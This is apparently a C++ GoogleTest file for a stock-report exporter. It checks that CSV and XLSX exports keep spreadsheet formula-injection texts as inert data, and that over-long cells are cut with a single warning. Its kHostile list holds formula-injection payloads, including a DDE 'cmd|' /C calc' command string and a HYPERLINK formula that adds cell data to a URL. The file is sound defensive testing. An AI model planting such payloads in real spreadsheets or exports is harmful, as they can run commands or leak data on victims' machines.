// orvex-estoque --csv / --xlsx with texts typed to harm a spreadsheet: CSV
// cells read back by Python's csv can never be taken for formulas, workbook
// cells stay text (read back by openpyxl); texts longer than a workbook cell
// are cut with one warning per column.
#include "estoque_process.h"
#include "hostdb/testing.h"

#include <gtest/gtest.h>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <sqlite3.h>

namespace {

// An update written to a schema file by another program, past what the
// engine's checks let a statement write (a VARCHAR2's length).
void writeNatively(const QString &file, const char *sql, const QString &a, const QString &b)
{
    sqlite3 *h = nullptr;
    ASSERT_EQ(sqlite3_open(file.toUtf8().constData(), &h), SQLITE_OK);
    sqlite3_stmt *stmt = nullptr;
    ASSERT_EQ(sqlite3_prepare_v2(h, sql, -1, &stmt, nullptr), SQLITE_OK) << sqlite3_errmsg(h);
    const QByteArray x = a.toUtf8(), y = b.toUtf8();
    sqlite3_bind_text(stmt, 1, x.constData(), int(x.size()), SQLITE_TRANSIENT);
    sqlite3_bind_text(stmt, 2, y.constData(), int(y.size()), SQLITE_TRANSIENT);
    EXPECT_EQ(sqlite3_step(stmt), SQLITE_DONE) << sqlite3_errmsg(h);
    sqlite3_finalize(stmt);
    sqlite3_close(h);
}

using estoque_test::estoque;
using estoque_test::Outcome;

QJsonDocument python(const char *script, const QString &file)
{
    QProcess p;
    p.start(QStringLiteral("/usr/bin/python3"), {QStringLiteral("-c"), QString::fromUtf8(script), file});
    p.waitForFinished(60000);
    EXPECT_EQ(p.exitCode(), 0) << p.readAllStandardError().toStdString();
    return QJsonDocument::fromJson(p.readAllStandardOutput());
}

// Rows of a CSV as Python's csv reads them, the header first.
QList<QStringList> readCsv(const QString &path)
{
    const QJsonArray rows = python(R"(
import csv, json, sys
with open(sys.argv[1], newline="", encoding="utf-8") as f:
    print(json.dumps(list(csv.reader(f))))
)", path).array();
    QList<QStringList> out;
    for (const QJsonValue &r : rows)
        out << r.toVariant().toStringList();
    return out;
}

// Every cell of the first sheet as openpyxl reads it: [data type, text], the
// format's escapes of control characters (_x000D_) decoded as a spreadsheet does.
QJsonArray readWorkbookCells(const QString &path)
{
    return python(R"(
import json, re, sys, openpyxl
with open(sys.argv[1], "rb") as f:
    ws = openpyxl.load_workbook(f).worksheets[0]
text = lambda v: re.sub("_x([0-9A-Fa-f]{4})_", lambda m: chr(int(m.group(1), 16)), v) if isinstance(v, str) else None
print(json.dumps([[c.data_type, text(c.value)] for r in ws.iter_rows() for c in r]))
)", path).array();
}

// What a spreadsheet would run: a cell starting with = + - @, a tab or a
// carriage return that is no plain number.
bool formulaLike(const QString &cell)
{
    if (cell.isEmpty() || !QStringLiteral("=+-@\t\r").contains(cell.front()))
        return false;
    bool number = false;
    cell.toDouble(&number);
    return !number;
}

const QStringList kHostile{
    QStringLiteral("=HYPERLINK(\"http://x\"&A1,\"click\")"),
    QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"),
    QStringLiteral("+1"),
    QStringLiteral("-1+2"),
    QStringLiteral("\t=1"),
    QStringLiteral("\r=1"),
};

} // namespace

TEST(OrvexEstoqueCells, TypedFormulasStayDataInCsvAndWorkbook)
{
    hostdb::TempHostDb host(300);
    const QString csv = host.dir() + QStringLiteral("/rows.csv");
    const QString xlsx = host.dir() + QStringLiteral("/rows.xlsx");
    const QStringList base{"--db", host.dir(), "--empresa", "1", "--de", "01/01/2000", "--ate", "31/12/2099",
                           "--csv", csv, "--xlsx", xlsx};

    // The products, lines and a label the report shows get hostile names and
    // a negative weight.
    Outcome r = estoque(base);
    ASSERT_EQ(r.code, 0) << r.err.toStdString();
    QList<QStringList> rows = readCsv(csv);
    ASSERT_GT(rows.size(), 1);
    const QStringList header = rows.first();
    const qsizetype lineCol = header.indexOf(QStringLiteral("Descrição da Linha"));
    const qsizetype productCol = header.indexOf(QStringLiteral("Descrição do Produto"));
    const qsizetype weightCol = header.indexOf(QStringLiteral("Peso"));
    const qsizetype boxCol = header.indexOf(QStringLiteral("Núm. Caixa"));
    ASSERT_TRUE(lineCol >= 0 && productCol >= 0 && weightCol >= 0 && boxCol >= 0) << header.join(',').toStdString();
    QStringList products, lines;
    for (const QStringList &row : rows.mid(1)) {
        if (!products.contains(row.at(productCol)))
            products << row.at(productCol);
        if (!lines.contains(row.at(lineCol)))
            lines << row.at(lineCol);
    }
    ASSERT_GE(products.size(), kHostile.size());
    for (qsizetype i = 0; i < kHostile.size(); ++i) {
        host.exec(QStringLiteral("update orvex_ven.produto set descricao = ?1 where descricao = ?2"),
                  {db::Value::fromString(kHostile.at(i)), db::Value::fromString(products.at(i))});
        if (i < lines.size())
            host.exec(QStringLiteral("update orvex_ven.linha set descricao = ?1 where descricao = ?2"),
                      {db::Value::fromString(kHostile.at(i)), db::Value::fromString(lines.at(i))});
    }
    const QString box = rows.at(1).at(boxCol);
    host.exec(QStringLiteral("update orvex_pcp.lote_entrada set peso = -12.5 where numero_caixa = ?1"),
              {db::Value::fromFloat(box.toDouble())});

    for (const char *layout : {"analytical", "synthetic"}) {
        SCOPED_TRACE(layout);
        const bool synthetic = QByteArray(layout) == "synthetic";
        r = estoque(synthetic ? base + QStringList{"--sintetico"} : base);
        ASSERT_EQ(r.code, 0) << r.err.toStdString();

        rows = readCsv(csv);
        QStringList seen;
        for (const QStringList &row : rows) {
            for (const QString &cell : row) {
                EXPECT_FALSE(formulaLike(cell)) << cell.toStdString();
                seen << cell;
            }
        }
        // Each hostile text shows as typed, after the apostrophe.
        for (const QString &text : kHostile)
            EXPECT_TRUE(seen.contains(QLatin1Char('\'') + text)) << text.toStdString();
        if (!synthetic) {
            // The negative weight is still a plain number.
            const QStringList h = rows.first();
            bool found = false;
            for (const QStringList &row : rows.mid(1))
                if (row.at(h.indexOf(QStringLiteral("Núm. Caixa"))) == box) {
                    EXPECT_EQ(row.at(h.indexOf(QStringLiteral("Peso"))), QStringLiteral("-12.5"));
                    found = true;
                }
            EXPECT_TRUE(found);
        }

        // The workbook keeps the texts as typed, as text cells.
        QStringList texts;
        for (const QJsonValue &c : readWorkbookCells(xlsx)) {
            EXPECT_NE(c.toArray().at(0).toString(), QStringLiteral("f")) << c.toArray().at(1).toString().toStdString();
            texts << c.toArray().at(1).toString();
        }
        for (const QString &text : kHostile)
            EXPECT_TRUE(texts.contains(text)) << text.toStdString();
    }
}

TEST(OrvexEstoqueCells, TextsLongerThanAWorkbookCellAreCutWithOneWarningPerColumn)
{
    hostdb::TempHostDb host(300);
    const QString csv = host.dir() + QStringLiteral("/rows.csv");
    const QString xlsx = host.dir() + QStringLiteral("/rows.xlsx");
    const QStringList args{"--db", host.dir(), "--empresa", "1", "--de", "01/01/2000", "--ate", "31/12/2099",
                           "--csv", csv, "--xlsx", xlsx};
    Outcome r = estoque(args);
    ASSERT_EQ(r.code, 0) << r.err.toStdString();
    // The product of the first rows gets a name longer than a cell holds, in
    // two-byte characters; its line one of exactly what a cell holds.
    const QList<QStringList> before = readCsv(csv);
    ASSERT_GT(before.size(), 2);
    const qsizetype productCol = before.first().indexOf(QStringLiteral("Descrição do Produto"));
    const qsizetype lineCol = before.first().indexOf(QStringLiteral("Descrição da Linha"));
    const QString longName(40000, QChar(0xC7));
    const QString fullName(32767, QLatin1Char('L'));
    writeNatively(host.dir() + QStringLiteral("/ORVEX_VEN.sqlite"), "update produto set descricao = ?1 where descricao = ?2",
                  longName, before.at(1).at(productCol));
    writeNatively(host.dir() + QStringLiteral("/ORVEX_VEN.sqlite"), "update linha set descricao = ?1 where descricao = ?2",
                  fullName, before.at(1).at(lineCol));

    r = estoque(args);
    ASSERT_EQ(r.code, 0) << r.err.toStdString();
    EXPECT_EQ(r.err.count(QStringLiteral("warning: column")), 1) << r.err.toStdString();
    EXPECT_TRUE(r.err.contains(QStringLiteral("warning: column Descrição do Produto: texts cut to 32767 characters")))
        << r.err.toStdString();
    QStringList texts;
    for (const QJsonValue &c : readWorkbookCells(xlsx))
        texts << c.toArray().at(1).toString();
    EXPECT_TRUE(texts.contains(longName.left(32767)));
    EXPECT_FALSE(texts.contains(longName));
    EXPECT_TRUE(texts.contains(fullName));
    // The CSV has no such limit: the name is whole there.
    QStringList cells;
    for (const QStringList &row : readCsv(csv))
        cells << row;
    EXPECT_TRUE(cells.contains(longName));
}
